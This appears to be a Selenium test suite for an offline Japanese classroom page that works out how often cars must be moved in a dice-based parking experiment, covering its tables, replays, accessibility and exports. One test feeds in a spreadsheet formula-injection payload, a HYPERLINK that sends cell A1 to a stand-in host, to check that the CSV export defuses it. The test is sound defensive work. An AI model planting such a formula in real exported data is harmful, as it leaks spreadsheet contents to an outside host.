# SPDX-FileCopyrightText: 2026 The parking-experiment authors
# SPDX-License-Identifier: MIT
"""The companion page in a real headless Chromium, opened from file:// with the network off, at
1024 x 704 like a small classroom laptop.

Environment: PARKING_COMPANION (companion.html), PARKING_PAGE (the experiment page, for its
link to the companion), PARKING_THEORY (the desktop build's parking-theory, whose --csv
output the page's tables must equal), PARKING_WINDOW_TEXTS (the desktop build's
theory_window_texts, what the window tells a screen reader, which the page must tell too).
"""

import json
import os
import shutil
import subprocess
import sys
import tempfile
import time
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import browser  # noqa: E402
import page_ready  # noqa: E402
from selenium.webdriver.common.keys import Keys  # noqa: E402

COMPANION = os.path.abspath(os.environ.get("PARKING_COMPANION", "build/web/companion.html"))
PAGE = os.path.abspath(os.environ.get("PARKING_PAGE", "build/web/parking-experiment.html"))
THEORY = os.environ.get("PARKING_THEORY", "")
WINDOW_TEXTS = os.environ.get("PARKING_WINDOW_TEXTS", "")

# The record the issue of the replay was found with, and a short one worked by hand: cars 3,
# 5 and 1 come in (5 behind 3 in the fixed left lane: one move), 3 leaves (1 stands in front
# of it: a second move; packed from the back it may stand alone in a lane, or behind 5 and
# 1), 6 comes in.
LONG_RECORD = ("3,5,1,3,6,2,5,4,4,1,6,2,2,5,3,1,6,6,4,3,5,2,1,1,4,6,3,2,5,5,6,4,1,3,2,6,4,5,1,"
               "3")
SHORT_RECORD = "3,5,1,3,6"
SHORT_REPLAY = [["1", "3", "0", "0", "0"], ["2", "5", "1", "0", "0"], ["3", "1", "1", "0", "0"],
                ["4", "3", "2", "0", "1"], ["5", "6", "2", "0", "1"]]

# Holds every message of a simulation's worker until the test releases it, so that a run's
# progress can be watched step by step and cancelled halfway however fast the worker is; the
# exact figures' worker answers at once unless window.__holdExact is set.
HOLD_WORKERS = """
(() => {
  const Real = window.Worker;
  window.__held = []; window.__made = 0; window.__terminated = 0;
  window.__release = (n) => { for (let i = 0; i < n && window.__held.length; ++i) window.__held.shift()(); };
  window.Worker = class extends Real {
    constructor(...args) { super(...args); ++window.__made; }
    set onmessage(handler) {
      super.onmessage = (event) => {
        if (event.data && "exact" in event.data && !window.__holdExact) handler(event);
        else window.__held.push(() => handler(event));
      };
    }
    terminate() { ++window.__terminated; super.terminate(); }
  };
})();
"""


class CompanionTest(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.browser = browser.Browser()
        cls.driver = cls.browser.driver
        cls.downloads = tempfile.mkdtemp(prefix="parking-downloads-")
        cls.driver.execute_cdp_cmd("Browser.setDownloadBehavior",
                                   {"behavior": "allow", "downloadPath": cls.downloads})
        cls.hold = cls.driver.execute_cdp_cmd("Page.addScriptToEvaluateOnNewDocument",
                                              {"source": HOLD_WORKERS})["identifier"]

    @classmethod
    def tearDownClass(cls):
        cls.browser.quit()
        shutil.rmtree(cls.downloads, ignore_errors=True)

    def setUp(self):
        for name in os.listdir(self.downloads):
            os.remove(os.path.join(self.downloads, name))
        self.screen(1024, 704)

    # helpers -------------------------------------------------------------------------------

    def screen(self, width, height):
        self.driver.execute_cdp_cmd("Emulation.setDeviceMetricsOverride", {
            "width": width, "height": height, "deviceScaleFactor": 1, "mobile": False})

    def open(self, address=""):
        self.driver.get("about:blank")
        self.driver.execute_cdp_cmd("Network.emulateNetworkConditions", {
            "offline": True, "latency": 0, "downloadThroughput": -1, "uploadThroughput": -1})
        self.driver.get_log("performance")
        self.driver.get("file://" + COMPANION + address)
        self.wait_for(lambda: self.js("return document.body.dataset.ready === 'true' && "
                                      "document.fonts.status === 'loaded'"), what="the page")
        self.settle()

    def settle(self):
        """Waits until the exact figures for the rolls set have come from their worker."""
        self.wait_for(lambda: self.js("return document.getElementById('rolls-status').textContent === ''"
                                      " && document.getElementById('fixed-mark').textContent !== ''"),
                      what="the exact figures")

    def js(self, script, *args):
        return self.driver.execute_script(script, *args)

    def element(self, id_):
        return self.driver.find_element("id", id_)

    def text(self, id_):
        return self.element(id_).get_attribute("textContent")

    def description(self, id_):
        """What a screen reader is told of an element beside its name (aria-describedby)."""
        return self.js("return document.getElementById(document.getElementById(arguments[0])"
                       ".getAttribute('aria-describedby')).textContent", id_)

    def rows(self, id_):
        """A table's body, as lists of cell texts."""
        return self.js("return [...document.getElementById(arguments[0]).tBodies[0].rows]"
                       ".map(r => [...r.cells].map(c => c.textContent))", id_)

    def type_lines(self, id_, lines):
        """Types lines into a field as a teacher would, Shift+Enter between them; the field."""
        field = self.element(id_)
        field.click()
        for i, line in enumerate(lines):
            if i:
                field.send_keys(Keys.SHIFT, Keys.ENTER)
            field.send_keys(line)
        return field

    def set_value(self, id_, value):
        """Types into a field as a user would: select all, type, leave it."""
        field = self.element(id_)
        field.click()
        field.send_keys(Keys.CONTROL, "a")
        field.send_keys(Keys.DELETE)
        if value:
            field.send_keys(value)
        field.send_keys(Keys.TAB)
        self.settle()

    def wait_for(self, condition, timeout=10.0, what="condition"):
        page_ready.wait_for(self, condition, what, timeout, pause=0.02)

    def downloaded(self, name):
        path = os.path.join(self.downloads, name)
        self.wait_for(lambda: os.path.exists(path) and os.path.getsize(path) > 0, what=name)
        time.sleep(0.1)
        with open(path, "rb") as f:
            return f.read()

    def simulate_to_the_end(self):
        self.element("simulate").click()
        self.wait_for(lambda: self.js("return window.__held.length") >= 4, what="the worker's run")
        self.js("window.__release(100)")
        self.wait_for(lambda: self.element("simulate").is_enabled(), what="the end of the run")

    def theory_csv(self, *arguments):
        if not os.path.exists(THEORY):
            self.skipTest("the desktop build's parking-theory is missing (PARKING_THEORY)")
        return subprocess.run([THEORY, *arguments, "--csv"], check=True, capture_output=True,
                              text=True).stdout

    # tests ---------------------------------------------------------------------------------

    def test_tables_saved_are_the_command_lines(self):
        groups_of_five = ("3 1\n" + SHORT_RECORD,
                          "group,name,rolls,fixed,free_least,free_most,faces\n"
                          "1,,5,3,1,1,\n"
                          '2,,5,2,0,1,"3,5,1,3,6"\n')
        cases = [
            # rolls, record, simulated, groups' lines and their table: the file holds the
            # settings, then what the command line prints for the same, then the groups
            (40, LONG_RECORD, True, None),
            (7, "", False, None),
            (120, SHORT_RECORD, True, None),
            (5, SHORT_RECORD, False, groups_of_five),
        ]
        for rolls, record, simulated, groups in cases:
            with self.subTest(rolls=rolls, record=record[:10], simulated=simulated):
                self.setUp()
                self.open("#faces=" + record if record else "")
                self.set_value("rolls", str(rolls))
                if simulated:
                    self.simulate_to_the_end()
                if groups:
                    self.element("group-lines").send_keys(groups[0])
                self.element("save-tables").click()
                saved = self.downloaded("dokashi-tables.csv").decode("utf-8")
                expected = f"rolls,seed\n{rolls},{1 if simulated else ''}\n\n"
                expected += self.theory_csv("--rolls", str(rolls))
                rest = ["--rolls", str(rolls), "--compare"]
                if record:
                    rest += ["--replay", record]
                if simulated:
                    rest += ["--simulate", "10000", "--seed", "1"]
                expected += "\n" + self.theory_csv(*rest)
                if groups:
                    expected += "\n" + groups[1]
                self.assertEqual(saved, expected)

    def test_start_with_the_record_and_counts_in_the_address(self):
        self.open(f"#faces={SHORT_RECORD}&fixed=2&free=1")
        self.assertEqual(self.element("faces").get_attribute("value"), SHORT_RECORD)
        self.assertEqual((self.element("fixed-count").get_attribute("value"),
                          self.element("free-count").get_attribute("value")), ("2", "1"))
        self.assertEqual(self.rows("replay-table"), SHORT_REPLAY)
        self.assertEqual(self.text("replay-status"),
                         "5 回の目では、固定するとき 2 回、固定しないとき 0 ～ 1 回です。"
                         "固定するときの 2 回は記録の目と合っています。固定しないときの 1 回は、ありうる回数です。")
        # a count the record cannot give
        self.set_value("free-count", "2")
        self.assertTrue(self.text("replay-status").endswith(
            "固定しないとき（奥から詰める）は、どのように列を選んでも 2 回にはなりません。"))
        # no address: nothing entered
        self.open()
        self.assertEqual(self.rows("replay-table"), [])
        self.assertEqual(self.text("replay-status"),
                         "記録の目を入れると、1 回ごとのどかし回数をたどれます。")

    def test_counts_beyond_the_rolls_are_out_of_range(self):
        # A count from the address that no int holds, and one beyond fewer rolls: said to be
        # out of range, never clamped, and kept for when the rolls come back.
        self.open("#fixed=2147483648&free=16")
        self.assertEqual(self.text("fixed-mark"), "固定するとき：平均 15.54 回。"
                         "クラスの 2147483648 回は、サイコロ 40 回のどかし回数（0 ～ 40 回）の外です。")
        self.set_value("rolls", "12")
        self.assertTrue(self.text("free-mark").endswith(
            "クラスの 16 回は、サイコロ 12 回のどかし回数（0 ～ 12 回）の外です。"), self.text("free-mark"))
        self.assertEqual(self.element("free-count").get_attribute("value"), "16")
        self.set_value("rolls", "40")
        self.assertIn("16 回以下のクラスは ", self.text("free-mark"))

    def test_the_link_opens_at_its_rolls_with_the_group_named(self):
        self.open("#faces=3,5,1,3,6,2,5,4,4,1&rolls=10&fixed=2&free=1&group=1%E7%8F%AD")
        self.assertEqual(self.element("rolls").get_attribute("value"), "10")
        self.assertEqual(self.text("counts-title"), "クラスのどかし回数（1班）")
        self.assertTrue(self.description("fixed-chart").startswith("サイコロ 10 回。"))
        self.assertIn("2 回以下のクラスは ", self.text("fixed-mark"))
        self.assertEqual(len(self.rows("replay-table")), 10)

    def test_two_rolls_worked_by_hand(self):
        # After two rolls the fixed bays need a move only when the second car's bay lies
        # behind the first car's in the same lane: 3 ordered pairs a lane of 36, so 1/6.
        # Packed from the back nothing can block yet.
        self.open("#fixed=0&free=0")
        self.set_value("rolls", "2")
        self.assertEqual(self.text("fixed-mark"), "固定するとき：平均 0.17 回。0 回以下のクラスは 83.33 %。")
        self.assertEqual(self.text("free-mark"),
                         "固定しないとき（左の列から）：平均 0.00 回。0 回以下のクラスは 100.00 %。")
        self.assertEqual(self.rows("comparison-table"), [
            [rule, "16.67 %", "83.33 %", "0.00 %"]
            for rule in ("左の列から", "少ない列へ", "無作為に", "最善の列へ")])
        self.element("fixed-table").find_element("xpath", "../..").find_element(
            "tag name", "summary").click()
        self.assertEqual(self.rows("fixed-table")[:3], [
            ["0 回", "83.3333 %"], ["1 回", "16.6667 %"], ["2 回", "0 %"]])
        self.assertEqual(self.rows("fixed-table")[-1], ["平均", "0.17 回"])

    def test_two_hundred_rolls_leave_the_page_responsive(self):
        # The exact figures for 200 rolls take a good part of a second; they are worked out in
        # a worker, so the page takes input meanwhile and no task of its own runs long.
        self.open()
        self.js("window.__long = [];"
                "new PerformanceObserver((list) => window.__long.push("
                "...list.getEntries().map((e) => Math.round(e.duration)))).observe({ type: 'longtask' });")
        self.js("window.__holdExact = true")
        field = self.element("rolls")
        field.click()
        field.send_keys(Keys.CONTROL, "a")
        field.send_keys("200")
        self.assertEqual(self.text("rolls-status"), "サイコロ 200 回の確率を計算しています…")
        # while the figures are worked out (held here until the test lets them through) the
        # record is replayed as it is typed
        faces = self.element("faces")
        faces.click()
        faces.send_keys("1,3,1")
        self.assertEqual(len(self.rows("replay-table")), 3)
        self.assertEqual(self.text("rolls-status"), "サイコロ 200 回の確率を計算しています…")
        # the answer for 2 rolls, asked at the first key; 200 are asked for after it
        self.wait_for(lambda: self.js("return window.__held.length") == 1, what="the figures")
        self.js("window.__holdExact = false; window.__release(1)")
        self.settle()
        self.assertTrue(self.description("fixed-chart").startswith("サイコロ 200 回。"))
        time.sleep(0.2)  # the observer is told of a task after it ends
        self.assertEqual([d for d in self.js("return window.__long") if d > 50], [])

    def test_the_window_and_the_page_say_the_same(self):
        if not os.path.exists(WINDOW_TEXTS):
            self.skipTest("the desktop build's theory_window_texts is missing (PARKING_WINDOW_TEXTS)")
        groups = "1班 1 0\n2班 0 0\nx"
        window = json.loads(subprocess.run(
            [WINDOW_TEXTS, "3", "1,3,1", "1", "2", groups], check=True, capture_output=True,
            text=True, env={**os.environ, "QT_QPA_PLATFORM": "offscreen"}).stdout)
        self.open()
        self.set_value("rolls", "3")
        self.set_value("faces", "1,3,1")
        self.set_value("fixed-count", "1")
        self.set_value("free-count", "2")
        self.js("const field = document.getElementById('group-lines'); field.value = arguments[0];"
                " field.dispatchEvent(new Event('input'))", groups)
        self.simulate_to_the_end()
        name = lambda id_: self.element(id_).accessible_name  # noqa: E731
        page = {
            "fixedChartName": name("fixed-chart"),
            "fixedChartDescription": self.description("fixed-chart"),
            "freeChartName": name("free-chart"),
            "freeChartDescription": self.description("free-chart"),
            "fixedMark": self.text("fixed-mark"),
            "freeMark": self.text("free-mark"),
            "legend": self.element("legend").get_attribute("aria-label"),
            "replayStatus": self.text("replay-status"),
            "groupsStatus": "\n".join([self.text("groups-summary")] + self.js(
                "return [...document.querySelectorAll('#groups-errors li')].map(l => l.textContent)")),
            "simulationStatus": self.text("simulation-status"),
            "laneRuleName": name("lane-rule"),
            "fixedCountName": name("fixed-count"),
            "freeCountName": name("free-count"),
            "facesName": name("faces"),
            "groupsName": name("group-lines"),
            "simulateName": name("simulate"),
            "cancelName": name("cancel"),
            "progressName": name("progress"),
            "comparison": [row[:4] for row in self.rows("comparison-table")],
            "replay": self.rows("replay-table"),
        }
        self.assertEqual(set(page), set(window))
        for key in window:
            with self.subTest(text=key):
                self.assertEqual(page[key], window[key])

    def test_simulation_shows_its_progress(self):
        self.open()
        self.element("simulate").click()
        self.assertEqual(self.driver.switch_to.active_element.get_attribute("id"), "cancel")
        self.assertFalse(self.element("simulate").is_enabled())
        self.assertEqual(self.text("simulation-status"), "シミュレーション中…（乱数の種 1）")
        # three blocks of 4,096 classes, then the result
        self.wait_for(lambda: self.js("return window.__held.length") == 4, what="the worker")
        for expected in ("40", "81", "100"):
            self.js("window.__release(1)")
            self.assertEqual(self.element("progress").get_attribute("value"), expected)
            self.assertTrue(self.element("cancel").is_enabled())
        self.js("window.__release(1)")
        self.assertTrue(self.element("simulate").is_enabled())
        self.assertFalse(self.element("cancel").is_enabled())
        self.assertEqual(self.driver.switch_to.active_element.get_attribute("id"), "simulate")
        self.assertTrue(self.text("simulation-status").startswith(
            "10,000 クラスのシミュレーション（乱数の種 1）：固定するとき 平均 "))
        heads = self.js("return [...document.querySelectorAll('#fixed-table thead th')]"
                        ".map(c => c.textContent)")
        self.assertEqual(heads, ["どかし回数", "理論", "シミュレーション"])

    def test_simulation_can_be_cancelled(self):
        self.open()
        self.element("simulate").click()
        self.wait_for(lambda: self.js("return window.__held.length") == 4, what="the worker")
        self.js("window.__release(1)")
        self.assertEqual(self.element("progress").get_attribute("value"), "40")
        # by keyboard: the focus went to 中止 when the run started
        self.browser.press("Enter")
        self.assertEqual(self.text("simulation-status"), "シミュレーションを中止しました。")
        self.assertEqual(self.element("progress").get_attribute("value"), "0")
        self.assertEqual(self.js("return window.__terminated"), 1)
        self.assertEqual(self.driver.switch_to.active_element.get_attribute("id"), "simulate")
        # what the stopped worker had sent already changes nothing
        self.js("window.__release(100)")
        self.assertEqual(self.text("simulation-status"), "シミュレーションを中止しました。")
        self.assertEqual(self.js("return document.querySelectorAll('#fixed-table thead th').length"), 2)
        # the next run has a worker of its own and the next seed
        made = self.js("return window.__made")
        self.simulate_to_the_end()
        self.assertEqual(self.js("return window.__made"), made + 1)
        self.assertIn("（乱数の種 2）", self.text("simulation-status"))
        # Escape stops a run from anywhere, here the record's field
        self.element("simulate").click()
        self.element("faces").click()
        self.browser.press(browser.Keys.ESCAPE)
        # the charts keep the run before, and the text says whose
        self.assertTrue(self.text("simulation-status").startswith("シミュレーションを中止しました。"
                                                                   "10,000 クラスのシミュレーション（乱数の種 2）"))
        self.assertEqual(self.js("return window.__terminated"), 2)

    def test_groups_of_a_class_worked_by_hand(self):
        self.open()
        self.set_value("rolls", "5")
        lines = ["1班 3 1", "２、２", "", "x", "1 2", SHORT_RECORD]
        self.type_lines("group-lines", lines)
        self.assertEqual(self.js("return [...document.querySelectorAll('#groups-errors li')]"
                                 ".map(l => l.textContent.slice(0, 5))"), ["4 行目："])
        self.assertEqual(self.rows("groups-table"), [
            ["1", "1班", "3", "1", "固定するとき"], ["2", "", "2", "2", "同じ"],
            ["5", "", "1", "2", "固定しないとき"], ["6", "", "2", "0 ～ 1", "固定するとき"]])
        exact = self.rows("comparison-table")[0][1]  # fixed more, left lane first
        summary = self.text("groups-summary")
        self.assertTrue(summary.startswith("4 グループの平均：固定するとき 2.00 回（理論 "), summary)
        self.assertIn("固定しないとき（左の列から） 1.25 ～ 1.50 回（理論 ", summary)
        self.assertIn(f"固定するときのほうがどかし回数が多かったのは 4 グループ中 2 グループ（理論上の確率は {exact}）、"
                      "同じだったのは 1 グループ（", summary)
        # beside the chart: the groups by count
        groups_by_count = self.js(
            "return [...document.getElementById('fixed-table').tBodies[0].rows]"
            ".filter(r => r.cells.length === 3).map(r => r.cells[2].textContent).slice(0, 5)")
        self.assertEqual(groups_by_count, ["0", "1", "2", "1", "0"])
        self.element("save-groups").click()
        self.assertEqual(self.downloaded("dokashi-groups.csv").decode("utf-8"),
                         "group,name,rolls,fixed,free_least,free_most,faces\n"
                         "1,1班,5,3,1,1,\n"
                         "2,,5,2,2,2,\n"
                         "3,,5,1,2,2,\n"
                         '4,,5,2,0,1,"3,5,1,3,6"\n')
        # another lane rule: the same groups beside its own exact figure
        self.element("lane-rule").send_keys(Keys.DOWN)
        self.assertIn("固定しないとき（少ない列へ） 1.25 ～ 1.50 回（理論 ", self.text("groups-summary"))

    def test_a_class_sends_its_results(self):
        """Six groups' results pasted as a chat has them, at three rolls, worked out by hand:
        1班's line with its link (1,3,1; sent 1 and 1), 2班's link alone (6,2,6: fixed 1; sent
        packed 0), an unnamed line (5,5,5: nothing in the way), 第4班's counts typed (2 and 1),
        5班's link with the faces only (3,5,1: the replay's fixed 1, packed 0), 6班's line (sent
        fixed 2 where the replay gives 1: counted as sent, and said); then ten rolls' line and
        a link with a face 9. Fixed bays 7 in all, packed 3: fixed more for four, as many for
        two. The theory at three rolls: fixed 23/54, packed from the left 5/36, fixed more in
        35/108, as many in 64/108, fewer in 9/108 of the classes."""
        self.open()
        self.set_value("rolls", "3")
        link = "https://school.example/parking/companion.html"
        lines = ["1班\u30003 回\u3000固定 1\u3000固定しない 1\u3000記録 1,3,1\u3000" + link
                 + "#faces=1,3,1&rolls=3&fixed=1&free=1&group=1%E7%8F%AD",
                 link + "#faces=6,2,6&rolls=3&fixed=1&free=0&group=2%E7%8F%AD",
                 "3 回\u3000固定 0\u3000固定しない 0\u3000記録 5,5,5",
                 "第4班：2回、1回",
                 "5班: " + link + "#faces=3,5,1",
                 "6班\u30003 回\u3000固定 2\u3000固定しない 1\u3000記録 2,4,2",
                 "7班\u300010 回\u3000固定 3\u3000固定しない 1",
                 link + "#faces=1,9,1"]
        field = self.type_lines("group-lines", lines)
        self.assertEqual(field.get_attribute("value"), "\n".join(lines))
        self.assertEqual(self.rows("groups-table"), [
            ["1", "1班", "1", "1", "同じ"], ["2", "2班", "1", "0", "固定するとき"],
            ["3", "", "0", "0", "同じ"], ["4", "第4班", "2", "1", "固定するとき"],
            ["5", "5班", "1", "0", "固定するとき"], ["6", "6班", "2", "1", "固定するとき"]])
        self.assertEqual(self.js("return [...document.querySelectorAll('#groups-errors li')]"
                                 ".map(l => l.textContent)"), [
            "6 行目：記録をたどると固定するときは 1 回（送られた数は 2）です。送られた数で数えています。",
            "7 行目：この結果は 10 回ふったときのものです（いまは 3 回で見ています）。",
            "8 行目：サイコロの目は 1 から 6 です（2 番目が「9」）。"])
        summary = self.text("groups-summary")
        for part in ("6 グループの平均：固定するとき 1.17 回（理論 0.43 回）、"
                     "固定しないとき（左の列から） 0.50 回（理論 0.14 回）。",
                     "固定するときのほうがどかし回数が多かったのは 6 グループ中 4 グループ"
                     "（理論上の確率は 32.41 %）、同じだったのは 2 グループ（59.26 %）、"
                     "少なかったのは 0 グループ（8.33 %）。"):
            self.assertIn(part, summary)

    def test_a_name_that_is_a_formula_is_saved_as_text(self):
        self.open()
        self.set_value("group-lines", '=HYPERLINK("http"&CHAR(58)&"//x.example/?"&A1) 16 7')
        self.element("save-groups").click()
        self.assertEqual(self.downloaded("dokashi-groups.csv").decode("utf-8"),
                         "group,name,rolls,fixed,free_least,free_most,faces\n"
                         "1,\"'=HYPERLINK(\"\"http\"\"&CHAR(58)&\"\"//x.example/?\"\"&A1)\",40,16,7,7,\n")

    def test_keyboard_and_names(self):
        self.open()
        names = {
            "rolls": "サイコロをふる回数",
            "lane-rule": "固定しないとき（奥から詰める）の列の選び方",
            "fixed-count": "クラスの、固定するときのどかし回数",
            "free-count": "クラスの、固定しないときのどかし回数",
            "faces": "記録したサイコロの目",
            "group-lines": "グループごとの結果",
            "simulate": "10,000 クラスをシミュレーション",
            "cancel": "シミュレーションを中止",
            "progress": "シミュレーションの進み具合",
            "save-charts": "グラフを PNG で保存",
            "save-tables": "表を CSV で保存",
            "replay-box": "1 回ごとのどかし回数",
        }
        for id_, name in names.items():
            with self.subTest(id=id_):
                self.assertEqual(self.element(id_).accessible_name, name)
        for id_, name, start in (("fixed-chart", "固定するときのどかし回数のグラフ", "サイコロ 40 回。固定するとき：平均 15.54 回。"),
                                 ("free-chart", "固定しないときのどかし回数のグラフ", "サイコロ 40 回。固定しないとき（左の列から）：平均 8.83 回。")):
            self.assertEqual(self.element(id_).aria_role, "image")
            self.assertEqual(self.element(id_).accessible_name, name)
            self.assertTrue(self.description(id_).startswith(start), self.description(id_))
        # Tab walks the controls in reading order (the view controls at the header's end); the
        # closed tables, the empty groups' table and the disabled buttons are passed over
        expected = ["rolls", "lane-rule", "BUTTON:−", "BUTTON:＋", "BUTTON:プロジェクター用の色",
                    "fixed-summary", "free-summary",
                    "fixed-count", "free-count", "faces", "replay-box", "group-lines", "simulate",
                    "save-charts", "save-tables"]
        self.element("rolls").click()
        order = ["rolls"]
        for _ in expected[1:]:
            self.browser.press("Tab")
            order.append(self.js("const e = document.activeElement;"
                                 " return e.id || e.tagName + ':' + e.textContent"))
        self.assertEqual(order, expected)
        # the lane rule by the arrow keys, the charts and marks follow
        self.element("lane-rule").send_keys(Keys.DOWN)
        self.assertTrue(self.description("free-chart").startswith(
            "サイコロ 40 回。固定しないとき（少ない列へ）：平均 6.95 回。"))
        self.assertEqual(self.js("return document.querySelector('#comparison-table tr.chosen th').textContent"),
                         "少ない列へ")
        # the number of rolls typed and confirmed with Enter
        field = self.element("rolls")
        field.send_keys(Keys.CONTROL, "a")
        field.send_keys("2", Keys.ENTER)
        self.settle()
        self.assertTrue(self.text("fixed-mark").startswith("固定するとき：平均 0.17 回。"))

    def test_fits_the_screen(self):
        for width, height in ((1024, 704), (1280, 800), (1920, 1080)):
            with self.subTest(screen=f"{width}x{height}"):
                self.screen(width, height)
                self.open(f"#faces={LONG_RECORD}&fixed=16&free=7")
                self.assertEqual(self.js("return [document.documentElement.scrollWidth,"
                                         " document.documentElement.scrollHeight]"), [width, height])
                for id_ in ("rolls", "lane-rule", "fixed-chart", "free-chart", "faces", "simulate",
                            "save-charts", "save-tables"):
                    box = self.js("const r = document.getElementById(arguments[0])"
                                  ".getBoundingClientRect(); return [r.left, r.top, r.right, r.bottom]", id_)
                    self.assertTrue(box[0] >= 0 and box[1] >= 0 and box[2] <= width and box[3] <= height,
                                    f"{id_} at {box}")
                chart = self.js("const r = document.getElementById('fixed-chart').getBoundingClientRect();"
                                " return [r.width, r.height]")
                self.assertGreaterEqual(chart[0], 500)
                self.assertGreaterEqual(chart[1], 180)

    def test_charts_saved_as_png(self):
        self.open("#fixed=16&free=7")
        self.element("save-charts").click()
        image = browser.decode_png(self.downloaded("dokashi-graph.png"))
        self.assertEqual((image.width, image.height), (1440, 420))
        bar, mean, mark = (0x6F, 0x9F, 0xD8), (0xC0, 0x30, 0x30), (0x20, 0x80, 0x30)
        for half in (0, 720):
            pixels = {p for row in image.crop(half, 0, 720, 420) for p in row}
            for colour in (bar, mean, mark):
                self.assertIn(colour, pixels, f"colour {colour} in the chart at x {half}")

    def test_every_text_shown_is_in_the_embedded_font(self):
        from fontTools.ttLib import TTFont
        import base64
        import io
        self.open(f"#faces={LONG_RECORD}&fixed=16&free=7")
        # every kind of message: a group line that cannot be read, one of each kind that can
        self.element("group-lines").send_keys("1 2 3 4\nx\n16 7\n" + LONG_RECORD)
        self.set_value("faces", "3,5,9")
        self.simulate_to_the_end()
        shown = self.js(
            "return document.body.innerText + [...document.querySelectorAll('canvas')]"
            ".map(c => c.getAttribute('aria-label')).join('') +"
            " [...document.querySelectorAll('[aria-label], [aria-description]')].map(e =>"
            " (e.getAttribute('aria-label') || '') + (e.getAttribute('aria-description') || '')).join('') +"
            " [...document.querySelectorAll('[id$=-description]')].map(e => e.textContent).join('') +"
            " [...document.querySelectorAll('[placeholder]')].map(e => e.placeholder).join('')")
        # what the teacher typed is theirs: the group's name 'x' is plain ASCII anyway
        fonts = self.js("return [...document.styleSheets[0].cssRules]"
                        ".filter(r => r instanceof CSSFontFaceRule).map(r => r.style.src)")
        self.assertEqual(len(fonts), 2)
        for src in fonts:
            data = base64.b64decode(src.split("base64,")[1].split(")")[0].rstrip("\"'"))
            covered = set(TTFont(io.BytesIO(data)).getBestCmap())
            missing = sorted({c for c in shown if not c.isspace() and ord(c) not in covered})
            self.assertEqual(missing, [])

    # What the page shows of itself, to compare it before and after its program has started.
    SHOWN = """
    const text = (id) => document.getElementById(id).textContent;
    const rows = (id) => [...document.getElementById(id).rows].map(r => [...r.cells].map(c => c.textContent));
    const chart = (id) => { const c = document.getElementById(id);
      return c.dataset.drawn ? [c.width, c.height, c.toDataURL()] : null; };
    return {
      marks: ["fixed-mark", "free-mark", "fixed-description", "free-description", "fixed-summary",
              "free-summary", "legend", "rolls-status", "counts-title", "replay-status",
              "groups-summary", "simulation-status"].map(text),
      rolls: document.getElementById("rolls").value,
      rules: [...document.getElementById("lane-rule").options].map(o => o.text),
      rule: document.getElementById("lane-rule").selectedIndex,
      tables: ["fixed-table", "free-table", "comparison-table", "replay-table"].map(rows),
      simulate: document.getElementById("simulate").disabled,
      charts: [chart("fixed-chart"), chart("free-chart")],
    };
    """

    def test_shown_before_its_program_runs_as_after(self):
        """The page shows its first charts and texts before its program has started; they must
        be what the program shows once it has, pixel for pixel."""
        with open(COMPANION, encoding="utf-8") as f:
            page = f.read()
        opening = '<script type="text/plain" id="program">'
        begin = page.index(opening) + len(opening)
        end = page.index("</script>", begin)
        folder = tempfile.mkdtemp(prefix="companion-without-program-")
        try:
            alone = os.path.join(folder, "companion.html")
            with open(alone, "w", encoding="utf-8") as f:
                f.write(page[:begin] + "\n" + page[end:])  # the program left out
            self.driver.get("about:blank")
            self.driver.get("file://" + alone)
            self.wait_for(lambda: self.js("return document.fonts.status === 'loaded' && "
                                          "document.getElementById('free-chart').dataset.drawn"),
                          what="the charts drawn without the program")
            time.sleep(0.3)
            self.assertIsNone(self.js("return document.body.dataset.ready || null"))
            before = self.js(self.SHOWN)
        finally:
            shutil.rmtree(folder, ignore_errors=True)
        # shown at all: the rolls, the lane rules, the chart's mark and its 41 counts
        self.assertEqual(before["rolls"], "40")
        self.assertEqual(len(before["rules"]), 4)
        self.assertNotEqual(before["marks"][0], "")
        self.assertIn("平均 15.54 回", before["marks"][0])  # the means after 40 rolls
        self.assertIn("平均 8.83 回", before["marks"][1])
        self.open()
        self.wait_for(lambda: self.js("return !!document.getElementById('free-chart').dataset.drawn"),
                      what="the charts drawn by the program")
        after = self.js(self.SHOWN)
        for key in after:
            self.assertEqual(before[key], after[key], key)

    def test_nothing_is_fetched(self):
        self.open(f"#faces={SHORT_RECORD}")
        self.simulate_to_the_end()
        self.assertEqual([u for u in self.browser.requests() if not u.startswith(("file:", "blob:"))], [])


class ExperimentLinkTest(unittest.TestCase):
    """The experiment page's link opens the companion with the record so far."""

    def test_link_carries_the_record(self):
        session = browser.Browser()
        try:
            session.open("file://" + PAGE)
            link = session.driver.find_element("css selector", ".companion-link")
            self.assertEqual(link.text, "どかし回数の理論（先生用）")
            self.assertIsNone(link.find_elements("xpath", "ancestor::*[@data-window]") or None)
            link_address = lambda: session.driver.execute_script(  # noqa: E731
                "const l = document.querySelector('.companion-link');"
                "l.dispatchEvent(new FocusEvent('focusin', {bubbles: true})); return l.getAttribute('href')")
            self.assertEqual(link_address(), "companion.html#fixed=0&free=0")
            faces = []

            def roll():
                session.click("Command4")
                time.sleep(0.05)
                session.click("Command1")
                faces.append(session.driver.execute_script(
                    "const cell = document.querySelector('[data-control=\"Labme(' + arguments[0] + ')\"]');"
                    "return [...cell.childNodes].filter(n => n.nodeType === 3).map(n => n.data).join('')",
                    len(faces) + 1))

            def companion_faces(rows):
                """The companion's record and replayed rows, once it has that many rows."""
                shown = None
                deadline = time.monotonic() + 10
                while time.monotonic() < deadline:
                    shown = session.driver.execute_script(
                        "return document.body && document.body.dataset.ready === 'true' &&"
                        " [document.getElementById('faces').value,"
                        "  document.getElementById('replay-table').tBodies[0].rows.length]")
                    if shown and shown[1] == rows:
                        break
                    time.sleep(0.05)
                return tuple(shown) if shown else None

            for _ in range(3):
                roll()
            self.assertEqual(link_address(),
                             "companion.html#faces=" + ",".join(faces) + "&rolls=3&fixed=0&free=0")
            # followed, the companion opens beside the experiment with those faces
            experiment = session.driver.current_window_handle
            link.click()
            session.driver.implicitly_wait(0)
            deadline = time.monotonic() + 10
            while len(session.driver.window_handles) < 2 and time.monotonic() < deadline:
                time.sleep(0.05)
            companion = [h for h in session.driver.window_handles if h != experiment][0]
            session.driver.switch_to.window(companion)
            self.assertEqual(companion_faces(3), (",".join(faces), 3))
            # one roll more, followed again: the same companion page takes the longer record
            session.driver.switch_to.window(experiment)
            roll()
            link.click()
            session.driver.switch_to.window(companion)
            self.assertEqual(companion_faces(4), (",".join(faces), 4))
            self.assertEqual(len(session.driver.window_handles), 2)
        finally:
            session.quit()


if __name__ == "__main__":
    unittest.main(verbosity=2)
